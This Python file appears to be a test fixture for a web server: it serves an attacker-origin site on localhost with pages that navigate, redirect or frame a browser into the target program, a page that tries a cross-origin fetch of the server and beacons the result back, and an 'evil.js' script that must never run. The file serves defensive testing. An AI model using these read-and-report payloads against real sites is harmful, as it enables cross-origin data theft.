#!/usr/bin/env python3
"""A site of another origin for the web server tests. As the attacker it has pages that lead a
browser into the program's own pages (by navigation, redirect and frame), one that tries to read
the program's server from outside, and a script that must never run there; as the provisioned
collaboration service it has the library. Each request's path and query go to stdout, one line
each, as they arrive.

usage: foreignsite.py PORT TARGET
  TARGET  the program's page the attacks lead to, with the attacker's query"""
import http.server
import sys
import threading

PORT = int(sys.argv[1])
TARGET = sys.argv[2]
HOME = "http://127.0.0.1:%d" % PORT
SERVER = TARGET[:TARGET.index("/", len("http://"))]

REPORT = "function report(what) { new Image().src = '%s/report?' + encodeURIComponent(what); }" % HOME
PAGES = {
    "/plain.html": "<title>plain</title><p>A page of another origin.</p>",
    "/navigate.html": "<script>location.href = %r;</script>" % TARGET,
    "/frame.html": "<iframe src=%r></iframe>" % TARGET,
    "/read.html": "<script>%s"
                  "fetch(%r).then(function (r) { return r.text(); })"
                  ".then(function (t) { report('listing read ' + t.length); },"
                  " function () { report('listing refused'); });</script>" % (REPORT, SERVER + "/"),
}
SCRIPTS = {
    "/evil.js": "new Image().src = '%s/ran-evil';" % HOME,
    "/sdk.js": "window.collabService = function () { new Image().src = '%s/ran-library';"
               " return {}; };" % HOME,
}
# Each request is handled on a thread of its own, and print writes a line's text and its end
# apart: two requests at once (a page's report and the browser's icon) could share a line.
RECORD = threading.Lock()


def record(path):
    with RECORD:
        sys.stdout.write(path + "\n")
        sys.stdout.flush()


class Handler(http.server.BaseHTTPRequestHandler):
    def do_GET(self):
        record(self.path)
        if self.path == "/redirect":
            self.send_response(302)
            self.send_header("Location", TARGET)
            self.end_headers()
            return
        body, kind = PAGES.get(self.path), "text/html"
        if body is None:
            body, kind = SCRIPTS.get(self.path, ""), "application/javascript"
        self.send_response(200)
        self.send_header("Content-Type", kind)
        self.send_header("Content-Length", str(len(body.encode())))
        self.end_headers()
        self.wfile.write(body.encode())

    def log_message(self, *args):
        pass


http.server.ThreadingHTTPServer(("127.0.0.1", PORT), Handler).serve_forever()
